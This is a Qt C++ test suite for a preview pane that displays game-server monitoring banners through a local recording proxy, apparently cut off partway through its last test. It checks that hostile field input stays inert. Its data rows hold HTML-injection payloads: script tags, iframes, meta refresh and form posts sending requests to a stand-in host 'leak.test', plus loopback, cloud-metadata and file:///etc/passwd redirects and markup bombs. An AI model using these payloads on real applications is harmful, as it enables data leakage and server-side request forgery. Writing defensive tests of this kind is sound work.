// The preview pane after Generate, with the monitoring services played by a local proxy that the
// pane reaches as the desktop's proxy setting.
#include "FormTest.h"
#include "RecordingProxy.h"

#include "app/Application.h"
#include "ui/PreviewImages.h"
#include "ui/PreviewMarkup.h"
#include "ui/PreviewPane.h"
#include "ui/Unit1.h"

#include <QAction>
#include <QClipboard>
#include <QFile>
#include <QGuiApplication>
#include <QHelpEvent>
#include <QImage>
#include <QKeySequence>
#include <QLineEdit>
#include <QMenu>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRadioButton>
#include <QSet>
#include <QSignalSpy>
#include <QTest>
#include <QTextBlock>
#include <QToolTip>

#include <memory>

using namespace korvane;

namespace {

const QString gameTracker = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.5:27015/b_560_95_1.png");

// The colour of a pixel of the image the proxy serves.
QRgb servedColour()
{
    // Decoded from the bytes the proxy serves rather than written as a constant, so the expected
    // colour follows the picture. One pixel stands for the whole image here and in shows.
    QImage image;
    image.loadFromData(RecordingProxy::imageBytes());
    return image.pixel(0, 0);
}

} // namespace

// Each test drives the window through generate and then watches three places: shows asks for the
// decoded frame, paints looks at the pixels of the viewport, and m_proxy.requests() tells what
// went over the network. The pane loads the file only as the event loop runs, so results are
// polled with the QTRY macros, while things that must not happen are given a fixed wait first.
class PreviewTest : public FormTest {
    Q_OBJECT

public:
    explicit PreviewTest(RecordingProxy& proxy)
        : m_proxy(proxy)
    {
    }

private:
    // Owned by main and shared by all tests, so it must outlive this object. What one test sets on
    // it would reach the next, which is why init resets the answer, the image and the requests; a
    // test that wants a redirect sets its own target.
    RecordingProxy& m_proxy;
    // Addresses the pane handed to its external opener, in order. The opener installed in init
    // only records them, so no browser starts during a run.
    QList<QUrl> m_opened;

    // control ends the run when the name is not found, so the result needs no null check.
    PreviewPane* pane() const { return control<PreviewPane>(QStringLiteral("CppWebBrowser1")); }
    PreviewImages* images() const { return pane()->findChild<PreviewImages*>(); }

    // kind is the number in the radio button's name, so 8 checks RadioButton8. On return the click
    // has been handled and the file written, but the pane has not necessarily loaded it: callers
    // must wait for shows or a signal.
    void generate(const QString& site, const QString& ip, const QString& port, int kind = 1)
    {
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(site);
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(ip);
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(port);
        control<QRadioButton>(QStringLiteral("RadioButton%1").arg(kind))->setChecked(true);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Whether the image of this address is on show with what the proxy served.
    bool shows(const QString& address) const
    {
        // The null check comes first because a null image has no pixel to read. A null frame is
        // also what the tests expect for an address that failed, was refused or belongs to an
        // earlier file.
        const QImage frame = images()->frame(address);
        return !frame.isNull() && frame.pixel(0, 0) == servedColour();
    }

    // Whether the pane's viewport, as painted now, holds the colour somewhere.
    bool paints(QRgb colour) const
    {
        // grab renders the viewport afresh, so this does not depend on when the screen was last
        // updated. The masks drop the alpha byte, so 0xffff0000 and 0x00ff0000 count as the same
        // red. The match is exact, and one pixel is enough.
        const QImage shot = pane()->viewport()->grab().toImage().convertToFormat(QImage::Format_RGB32);
        for (int y = 0; y < shot.height(); ++y) {
            for (int x = 0; x < shot.width(); ++x) {
                if ((shot.pixel(x, y) & 0xffffff) == (colour & 0xffffff))
                    return true;
            }
        }
        return false;
    }

    // Generates with the text in the field as a user would put it there: typed into Edit1, pasted
    // through the context menu into Edit2, whose key filter never sees a paste.
    void generateWith(const QString& field, const QString& text)
    {
        // The other fields get clean values, so whatever the pane does differently comes from the
        // one text under test.
        auto* edit = control<QLineEdit>(field);
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(QStringLiteral("index.html"));
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(QStringLiteral("10.0.0.5"));
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(QStringLiteral("27015"));
        control<QRadioButton>(QStringLiteral("RadioButton1"))->setChecked(true);
        if (field == QLatin1String("Edit2")) {
            edit->clear();
            // The clipboard is filled before the menu is made, because the menu settles whether
            // its paste entry is enabled when it is created.
            QGuiApplication::clipboard()->setText(text);
            // createStandardContextMenu leaves the menu to its caller, hence the unique_ptr. The
            // menu is never shown; its action is triggered directly.
            const std::unique_ptr<QMenu> menu(edit->createStandardContextMenu());
            // The entry that names the paste shortcut: QLineEdit gives its entries no object names.
            const QString shortcut = QLatin1Char('\t')
                                     + QKeySequence(QKeySequence::Paste).toString(QKeySequence::NativeText);
            QAction* paste = nullptr;
            // Menu texts carry the shortcut after a tab, as in "&Paste\tCtrl+V", so the ending
            // finds the entry whatever language its label is in.
            for (QAction* action : menu->actions()) {
                if (action->text().endsWith(shortcut))
                    paste = action;
            }
            QVERIFY(paste && paste->isEnabled());
            paste->trigger();
        } else {
            edit->setText(text);
        }
        // Proves that the field took the text unchanged. If it cut or altered a payload, the test
        // would go on to check something milder than its row names.
        QCOMPARE(edit->text(), text);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Waits for the file the last Generate wrote to be on show, then a while for anything it
    // starts later.
    void settle(QSignalSpy& shown)
    {
        // The spy must have been made before the Generate in question, or its signal could be
        // missed and this would time out. The further second gives a reload or a late request time
        // to happen, so that the counts checked afterwards mean something.
        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 5000);
        QTest::qWait(1000);
    }

private slots:
    // Runs before every test and every data row, so each one starts with a new window and a proxy
    // that serves the image.
    void init()
    {
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        // Drops the GIF that the animation test leaves behind in the shared proxy.
        m_proxy.setImage({});
        m_proxy.clearRequests();
        m_opened.clear();
        // The opener is set through beforeShow, when m_form already exists and pane() can find its
        // widget, but before the window is shown. From the start, then, no link can reach the real
        // desktop.
        openForm([this](TForm1&) { pane()->setExternalOpener([this](const QUrl& url) { m_opened << url; }); });
    }

    void cleanup()
    {
        // The check stands last because a failing QVERIFY returns at once, which would leave the
        // window, the responder and the result file to the next test. A test that raises any error
        // box fails here, without having to look for one itself.
        const QStringList boxes = m_boxes;
        closeForm();
        QVERIFY(boxes.isEmpty());
    }

    void emptyUntilTheFirstGenerate()
    {
        // Nothing signals that a load did not happen, so the pane gets a moment in which it could
        // wrongly start one.
        QTest::qWait(300);
        QVERIFY(pane()->url().isEmpty());
        QVERIFY(pane()->document()->isEmpty());
        QVERIFY(m_proxy.requests().isEmpty());
    }

    void eachServiceBannerIsRequestedAndShown_data()
    {
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("address");
        QTest::newRow("GameTracker") << 1 << gameTracker;
        QTest::newRow("MadFrager") << 5 << "http://madfrager.ru/monitoring3/10.0.0.5/27015.jpg";
        QTest::newRow("CS-Master") << 9 << "http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif";
    }

    void eachServiceBannerIsRequestedAndShown()
    {
        QFETCH(int, kind);
        QFETCH(QString, address);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), kind);
        // The click has returned with the file written: the pane loads it as the loop runs on.
        QVERIFY(QFile::exists(resultPath()));
        QTRY_VERIFY_WITH_TIMEOUT(shows(address), 10000);
        // shows proves that the image arrived and was decoded; only this proves that it was laid
        // out and drawn where the user can see it.
        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        // Compared as a set, this fails on any address besides the banner's but leaves open how
        // often the banner was asked for.
        const QStringList requests = m_proxy.requests();
        QCOMPARE(QSet<QString>(requests.begin(), requests.end()), QSet<QString>{address});
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        // Shown as the file holds it, the line the result box shows.
        QVERIFY(pane()->toHtml().contains(QStringLiteral("index.html")));
    }

    void theSecondGenerateShowsTheSecondFile()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
                                                      "b_560_95_1.png")),
                                 10000);
        // Every input changes along with the service, so nothing of the first address can match
        // the second. The first frame must then be null: the images of a file go when the next one
        // is shown.
        generate(QStringLiteral("b.ru"), QStringLiteral("10.0.0.2"), QStringLiteral("27016"), 8);
        const QString second = QStringLiteral("http://cs-master.ru/blog/10.0.0.2:27016:black:cs16.gif");
        QTRY_VERIFY_WITH_TIMEOUT(shows(second), 10000);
        QVERIFY(m_proxy.requests().contains(second));
        QVERIFY(images()
                    ->frame(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
                                           "b_560_95_1.png"))
                    .isNull());
    }

    void theSameInputsRequestTheImageAgain()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // The exact count here is what gives the 2 below its meaning: the second request can only
        // come from the second Generate.
        QCOMPARE(m_proxy.requests().size(), 1);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The served image is cacheable: a stale copy must not stand in for the live banner.
        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), 2, 10000);
        // Comes after the count, since the frame of the first Generate could satisfy it while the
        // new request is still to be made.
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
    }

    // answer travels as an int and is cast back in the test. With a maxRequests of 1 the banner's
    // own request uses up the allowance, so a redirect followed through the proxy would make 2 and
    // fail the row.
    void anImageThatFailsOnlyShowsInThePane_data()
    {
        QTest::addColumn<int>("answer");
        QTest::addColumn<QByteArray>("redirect");
        // Qt asks again, as browsers do, when a connection closes before the answer.
        QTest::addColumn<int>("maxRequests");
        QTest::newRow("not found") << int(RecordingProxy::Answer::NotFound) << QByteArray() << 1;
        QTest::newRow("not an image") << int(RecordingProxy::Answer::NotAnImage) << QByteArray() << 1;
        QTest::newRow("larger than a banner can be") << int(RecordingProxy::Answer::TooLarge) << QByteArray() << 1;
        QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close) << QByteArray() << 4;
        QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall) << QByteArray() << 1;
        // The target would be fetched through the proxy and recorded, or reached directly.
        QTest::newRow("redirect to loopback")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://127.0.0.1:9/secret") << 1;
        QTest::newRow("redirect to the router")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://192.168.1.1/admin") << 1;
        QTest::newRow("redirect to localhost")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("https://localhost/secret") << 1;
        QTest::newRow("redirect to a local file")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("file:///etc/passwd") << 1;
    }

    void anImageThatFailsOnlyShowsInThePane()
    {
        QFETCH(int, answer);
        QFETCH(QByteArray, redirect);
        QFETCH(int, maxRequests);
        m_proxy.setAnswer(RecordingProxy::Answer(answer));
        m_proxy.setRedirect(redirect);
        // Made before the click, so that a failure reported quickly is not missed.
        QSignalSpy changed(images(), &PreviewImages::changed);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The command is over when the click returns: the file is there, nothing waited for.
        QVERIFY(QFile::exists(resultPath()));
        // The banner must have been asked for first; otherwise the null frame below would prove
        // nothing.
        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 10000);
        // A failed image is reported through changed as well. A stalled answer never ends, so that
        // row has no signal to wait for and relies on the pause below.
        if (RecordingProxy::Answer(answer) != RecordingProxy::Answer::Stall)
            QTRY_VERIFY_WITH_TIMEOUT(!changed.isEmpty(), 10000);
        // Leaves time for a retry or a followed redirect to show up in the count.
        QTest::qWait(300);
        QVERIFY(images()->frame(gameTracker).isNull());
        QVERIFY2(m_proxy.requests().size() <= maxRequests, qPrintable(m_proxy.requests().join(u' ')));

        // The window goes on working, and the next banner shows.
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        m_proxy.clearRequests();
        // The new IP and port give an address that has not been requested before, so its frame
        // cannot be left over from the failed one.
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
        QVERIFY(
            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.6:2/")));
        QTRY_VERIFY_WITH_TIMEOUT(
            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
    }

    void aRedirectToAnotherPublicHostIsFollowed()
    {
        m_proxy.setAnswer(RecordingProxy::Answer::Redirect);
        m_proxy.setRedirect("http://images.example.org/banner.png");
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The frame is found under the address the file names, not under the one the redirect led
        // to.
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // A list, so the order counts: the banner's address first, then the target, each exactly
        // once.
        QCOMPARE(m_proxy.requests(),
                 (QStringList{gameTracker, QStringLiteral("http://images.example.org/banner.png")}));
    }

    // In Edit1 the text lands in the link's address, which the file writes between double quotes.
    // A payload that begins with x"> therefore ends the attribute and the tag, so what follows is
    // live markup, and its closing <a href=" opens a new attribute for the rest of the line to
    // complete. The last payload ends only the attribute, and so adds a title to the element it is
    // in.
    void hostileFieldTextIsData_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("payload");
        // Each would make a request to leak.test or into the local network, show another local
        // file, or leave the result file, if the pane let it.
        const QList<std::pair<const char*, QString>> payloads = {
            {"script", "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\""},
            {"window.open", "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\""},
            {"meta refresh away",
             "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\""},
            {"meta refresh of itself", "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\""},
            {"form post", "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" "
                          "value=\"b\"></form><script>document.getElementById(\"f\").submit()</script><a href=\""},
            {"frame", "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\""},
            {"frame with its own document",
             "x\"><iframe srcdoc=\"<img src=http://leak.test/srcdoc>\"></iframe><a href=\""},
            {"style sheet and prefetch", "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link "
                                         "rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\""},
            {"style sheet import", "x\"><style>@import url(http://leak.test/import.css);</style><a href=\""},
            {"background image", "x\"><table background=\"http://leak.test/background\" style=\"background-image:"
                                 "url(http://leak.test/css)\"><tr><td>x</td></tr></table><a href=\""},
            {"font", "x\"><style>@font-face{font-family:f;src:url(http://leak.test/font)}</style><a href=\""},
            {"data image",
             "x\"><img src=\"data:image/png;base64," + RecordingProxy::imageBytes().toBase64() + "\"><a href=\""},
            {"resource image", "x\"><img src=\"qrc:/korvane/icons/korvane-16.png\"><img src=\":/korvane/icons/"
                               "korvane-32.png\"><a href=\""},
            {"loopback images", "x\"><img src=\"http://127.0.0.1:9/a\"><img src=\"http://127.1:9/b\"><img "
                                "src=\"http://2130706433:9/c\"><img src=\"http://[::1]:9/d\"><img "
                                "src=\"http://[::ffff:127.0.0.1]:9/e\"><img src=\"https://localhost/f\"><a href=\""},
            {"local network images", "x\"><img src=\"http://192.168.1.1/a\"><img src=\"http://10.0.0.1/b\"><img "
                                     "src=\"http://172.16.5.4/c\"><img src=\"http://169.254.169.254/d\"><img "
                                     "src=\"http://[fe80::1]/e\"><img src=\"http://[fd00::1]/f\"><img "
                                     "src=\"http://224.0.0.1/g\"><img src=\"http://0.0.0.0/h\"><a href=\""},
            {"other schemes", "x\"><img src=\"ftp://leak.test/a\"><img src=\"javascript:alert(1)\"><img "
                              "src=\"//leak.test/scheme-relative\"><a href=\""},
            {"title shown as rich text", "x\" title=\"<img src='http://leak.test/title'>"},
        };
        // 17 payloads in two fields make 34 rows, named like "Edit1, script".
        for (const QString& field : {QStringLiteral("Edit1"), QStringLiteral("Edit2")}) {
            for (const auto& [name, payload] : payloads)
                QTest::addRow("%s, %s", qPrintable(field), name) << field << payload;
        }
    }

    void hostileFieldTextIsData()
    {
        QFETCH(QString, field);
        QFETCH(QString, payload);
        // A clean Generate first shows that the pane and the proxy work, so an absence of requests
        // later is not just a pane that loads nothing.
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        m_proxy.clearRequests();

        // Made once the clean file's banner is up, so that it counts the loads of the payload's
        // file.
        QSignalSpy shown(pane(), &PreviewPane::shown);
        generateWith(field, payload);
        // A tool tip over the whole pane: only the pane's own hint, never the file's titles.
        const QPoint centre = pane()->viewport()->rect().center();
        // Sent straight to the viewport, so the tip does not depend on where the real pointer is
        // or on the hover delay.
        QHelpEvent help(QEvent::ToolTip, centre, pane()->viewport()->mapToGlobal(centre));
        QCoreApplication::sendEvent(pane()->viewport(), &help);
        settle(shown);
        // The file is shown once: nothing in it loads it again or loads anything else.
        QCOMPARE(shown.size(), 1);
        const QStringList requests = m_proxy.requests();
        // At most the banner itself may be requested. None is allowed too, since a payload can
        // spoil its address, above all in Edit2, whose text is part of it; for the same reason
        // only the start of the address is compared.
        QVERIFY2(requests.size() <= 1, qPrintable(requests.join(u' ')));
        for (const QString& request : requests)
            QVERIFY2(request.startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
                     qPrintable(request));
        // Nobody clicked in the pane, so any address here would have been opened by the file on
        // its own.
        QVERIFY(m_opened.isEmpty());
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        // The pane's own count must agree with the proxy's. A request that went round the proxy,
        // say to a loopback address, would be missing from the recorded list but would raise this
        // number.
        QCOMPARE(images()->requested(), requests.size());
        QCOMPARE(QToolTip::text(), QStringLiteral("Пример"));

        // The next Generate with clean inputs shows its own file, its banner fetched anew.
        m_proxy.clearRequests();
        // Different inputs again, so that neither the frame nor the request can come from the
        // earlier files.
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.6"), QStringLiteral("27016"));
        const QString next = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png");
        QTRY_VERIFY_WITH_TIMEOUT(shows(next), 10000);
        QCOMPARE(m_proxy.requests(), QStringList{next});
    }

    void noOtherLocalFileIsShown()
    {
        // A picture beside the result file, in a colour nothing else has, named every way a
        // local file can be.
        const QString picture = m_folder.filePath(QStringLiteral("local.png"));
        QImage magenta(40, 40, QImage::Format_RGB32);
        magenta.fill(qRgb(0xff, 0x00, 0xff));
        QVERIFY(magenta.save(picture));
        // Four spellings: the file URL, the absolute path, the bare name and the name with a
        // leading dot. Each is used twice below, with and without a size, which makes eight images
        // ahead of the banner.
        const QStringList names = {QUrl::fromLocalFile(picture).toString(), picture, QStringLiteral("local.png"),
                                   QStringLiteral("./local.png")};
        QString line = QStringLiteral("x\">");
        for (const QString& name : names)
            line += QStringLiteral("<img src=\"%1\"><img src=\"%1\" width=\"40\" height=\"40\">").arg(name);
        generate(line + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // The banner has to be on screen before the next check, because an unpainted pane would
        // have no magenta either.
        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        QVERIFY(!paints(qRgb(0xff, 0x00, 0xff)));
        for (const QString& name : names)
            QVERIFY2(images()->frame(name).isNull(), qPrintable(name));
        QCOMPARE(m_proxy.requests(), QStringList{gameTracker});
    }

    void anyTextLeavesTheWindowWorking_data()
    {
        // Each payload begins by closing the link's address and tag, so the repeated part is
        // parsed as markup; the last row has no quote and stays inside the address.
        QTest::addColumn<QString>("payload");
        // What the pane shows: the file as HTML with its banner (None), or as plain text under
        // the note of the bound it goes beyond.
        QTest::addColumn<MarkupCheck::Bound>("bound");
        // Qt lays out tables nested in tables twice over at each level; 5,000 ran out of stack.
        QTest::newRow("5,000 nested tables")
            << "x\">" + QStringLiteral("<table><tr><td>").repeated(5000) << MarkupCheck::Bound::Tags;
        // 100 open elements are too deep, although their number is far below the 2,000 tags of a
        // later row that goes beyond the bound on tags.
        QTest::newRow("100 nested spans")
            << "x\">" + QStringLiteral("<span>").repeated(100) << MarkupCheck::Bound::Depth;
        // Together with the row of 2 nested tables this pins the edge: two levels are still shown
        // as HTML, three are not.
        QTest::newRow("3 nested tables") << "x\">" + QStringLiteral("<table><tr><td>").repeated(3)
                                         << MarkupCheck::Bound::Tables;
        // No table tag is written here, yet the row must end at the bound on tables, so counting
        // table tags alone would not do.
        QTest::newRow("tables made by rows closed without one")
            << "x\">" + QStringLiteral("<td></td></tr>").repeated(40) << MarkupCheck::Bound::Tables;
        QTest::newRow("2 nested tables") << "x\">" + QStringLiteral("<table><tr><td>").repeated(2)
                                         << MarkupCheck::Bound::None;
        QTest::newRow("100 nested lists")
            << "x\">" + QStringLiteral("<ul><li>").repeated(100) << MarkupCheck::Bound::Depth;
        // 29 characters repeated 100,000 times make 2,900,000, which goes beyond the bound on
        // size. The megabyte of the last row does not.
        QTest::newRow("100,000 images") << "x\">" + QStringLiteral("<img src=\"http://a.example/\">").repeated(100000)
                                        << MarkupCheck::Bound::Size;
        // Only 34,000 characters, so it is the number of tags that counts here and not the size.
        QTest::newRow("2,000 images") << "x\">" + QStringLiteral("<img src=\"i.png\">").repeated(2000)
                                      << MarkupCheck::Bound::Tags;
        // &#97; is the letter a, so the tag may or may not be read as a table depending on whether
        // the reference is decoded. Such markup has a bound of its own, since its tables cannot be
        // counted with certainty.
        QTest::newRow("a table named by a character reference")
            << "x\">" + QStringLiteral("<t&#97;ble><tr><td>").repeated(20) << MarkupCheck::Bound::Unclear;
        QTest::newRow("a megabyte of address") << QString(1'000'000, u'w') << MarkupCheck::Bound::None;
    }

    void anyTextLeavesTheWindowWorking()
    {
        QFETCH(QString, payload);
        QFETCH(MarkupCheck::Bound, bound);
        QSignalSpy shown(pane(), &PreviewPane::shown);
        generate(payload, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // Exactly one load, even for the largest payload, which is why the limit is longer than
        // elsewhere.
        QTRY_COMPARE_WITH_TIMEOUT(shown.size(), 1, 20000);
        // The result box and the file hold the line as built, whatever the pane makes of it.
        const QString memo = control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText();
        // The payload must appear as typed, neither escaped nor shortened, followed by the rest of
        // the link and the banner's address.
        QVERIFY(memo.startsWith(QLatin1String("<a href=\"") + payload
                                + QLatin1String("\" target=\"_blank\"><img src=\"") + gameTracker));
        // The file differs from the result box only in its encoding, the local 8-bit one, and in
        // the line end added to it.
        QCOMPARE(fileBytes(resultPath()), memo.toLocal8Bit() + "\r\n");
        if (bound == MarkupCheck::Bound::None) {
            QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        } else {
            // Its plain text under one line that says why.
            QCOMPARE(pane()->document()->begin().text(), markupNote(bound));
            // The line follows as text with its tags spelt out; its first 1,000 characters are
            // enough to tell.
            QVERIFY(pane()->document()->begin().next().text().startsWith(memo.left(1000)));
            QTest::qWait(300);
            // Plain text holds no images, so not even the banner is asked for.
            QVERIFY(m_proxy.requests().isEmpty());
        }

        // The window goes on working, and the next banner shows.
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
        QTRY_VERIFY_WITH_TIMEOUT(
            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
        if (bound != MarkupCheck::Bound::None)
            QVERIFY(pane()->document()->begin().text() != markupNote(bound));
    }

    // After x"> each payload opens something that the template never closes, and the banner's img
    // tag comes behind it in the line. A pane that passed the markup on as it stands would lose
    // the banner.
    void noElementHidesTheBanner_data()
    {
        QTest::addColumn<QString>("payload");
        // Qt's import hides everything inside these elements: left open, the banner after them.
        QTest::newRow("style sheet link") << "x\"><link rel=\"stylesheet\" href=\"http://leak.test/s\">";
        QTest::newRow("link written closed") << "x\"><link rel=\"stylesheet\" href=\"http://leak.test/s\"/>";
        QTest::newRow("unclosed script") << "x\"><script>new Image().src=\"http://leak.test/\"";
        QTest::newRow("unclosed style") << "x\"><style>a{color:red}";
        QTest::newRow("unclosed title") << "x\"><title>banner";
        QTest::newRow("head") << "x\"><head><title>t</title>";
        // Mixed case, a space or line break inside the tag, and several such elements at once: a
        // search for the exact lower-case text would find none of the opening tags.
        QTest::newRow("all of them") << "x\"><HEAD><Link><SCRIPT >a<style\n>b<title x='y'>c";
        // Qt's import shows only what lies between these markers.
        QTest::newRow("clipboard markers") << "x\"><!--StartFragment-->x<!--EndFragment-->";
    }

    void noElementHidesTheBanner()
    {
        QFETCH(QString, payload);
        generate(payload, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // The check this test turns on: a banner could be fetched and still not be drawn.
        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        // The exact list also shows that the style sheet and script addresses at leak.test are
        // left alone.
        QVERIFY2(m_proxy.requests() == QStringList{gameTracker}, qPrintable(m_proxy.requests().join(u' ')));
    }

    // Three times as many images as the bound, each on its own host so that no two can share a
    // request. The banner follows as one more and is therefore beyond the bound.
    void manyImagesAreBounded()
    {
        QString many = QStringLiteral("x\">");
        for (int i = 0; i < 3 * PreviewImages::maxImages; ++i)
            many += QStringLiteral("<img src=\"http://host%1.example.org/i.png\" width=\"1\" height=\"1\">").arg(i);
        generate(many + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // Waits for the bound to be reached; the check after the pause then shows that the count
        // stays there and the remaining images are not merely late.
        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), PreviewImages::maxImages, 10000);
        QTest::qWait(500);
        QCOMPARE(m_proxy.requests().size(), PreviewImages::maxImages);
        // The first ones, in the document's order; the banner comes after them all.
        QCOMPARE(m_proxy.requests().first(), QStringLiteral("http://host0.example.org/i.png"));
        QVERIFY(!m_proxy.requests().contains(gameTracker));
    }

    void anAnimatedBannerAnimates()
    {
        // KORVANE_TEST_DATA is a macro that holds a string literal, so the compiler joins it to
        // the file name.
        QFile gif(QStringLiteral(KORVANE_TEST_DATA "/two-frames.gif"));
        QVERIFY(gif.open(QIODevice::ReadOnly));
        m_proxy.setImage(gif.readAll());
        const QString address = QStringLiteral("http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif");
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), 9);
        // Its two frames, red and green, take turns on the screen.
        QSet<QRgb> seen;
        // The lambda runs anew at each poll and adds the colour of the current frame, so seen
        // fills up as the animation advances. It ends with the second colour, whichever of the two
        // came first.
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                const QImage frame = images()->frame(address);
                if (!frame.isNull())
                    seen << (frame.pixel(0, 0) & 0xffffff);
                return seen.size() >= 2;
            }(),
            10000);
        // The alpha byte was masked off above, so the plain values compare equal.
        QCOMPARE(seen, (QSet<QRgb>{0xff0000, 0x00ff00}));
        // The frames changing in memory is not enough: each colour must also turn up in the
        // painted viewport, and each check waits until its frame has its turn.
        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0xff, 0, 0)), 5000);
        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0, 0xff, 0)), 5000);
        // One request for the whole animation: later frames come from the data already received.
        QCOMPARE(m_proxy.requests(), QStringList{address});
    }

    // opened is what the opener must receive, and an empty list means the click has no effect.
    // Only http and https go out; the secure row also shows that path and query arrive unchanged.
    void aClickOnTheBannerGoesToTheDesktopBrowser_data()
    {
        QTest::addColumn<QString>("site");
        QTest::addColumn<QList<QUrl>>("opened");
        QTest::newRow("web site") << "http://example.org/" << QList<QUrl>{QUrl(QStringLiteral("http://example.org/"))};
        QTest::newRow("secure web site") << "https://example.org/a?b=1"
                                         << QList<QUrl>{QUrl(QStringLiteral("https://example.org/a?b=1"))};
        QTest::newRow("a relative address is a local file") << "index.html" << QList<QUrl>{};
        QTest::newRow("another scheme") << "ftp://example.org/" << QList<QUrl>{};
        QTest::newRow("a script address") << "javascript:alert(1)" << QList<QUrl>{};
    }

    void aClickOnTheBannerGoesToTheDesktopBrowser()
    {
        QFETCH(QString, site);
        QFETCH(QList<QUrl>, opened);
        generate(site, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // The banner is the first thing in the file, so a point 20 pixels in from the top left
        // corner falls on it, and through it on the link around it.
        QTest::mouseClick(pane()->viewport(), Qt::LeftButton, {}, QPoint(20, 20));
        // An empty list would match before the click had any effect, so those rows wait a fixed
        // time and leave the verdict to the comparison below.
        if (opened.isEmpty())
            QTest::qWait(300);
        else
            QTRY_COMPARE_WITH_TIMEOUT(m_opened, opened, 5000);
        QCOMPARE(m_opened, opened);
        // The link must not lead the pane itself anywhere: it keeps the result file and its
        // banner, whether or not the address was opened.
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        QVERIFY(shows(gameTracker));
    }

    void aFileThatCannotBeReadShowsInThePane()
    {
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // Gone before the pane reads it: the pane says so, the window goes on.
        QSignalSpy shown(pane(), &PreviewPane::shown);
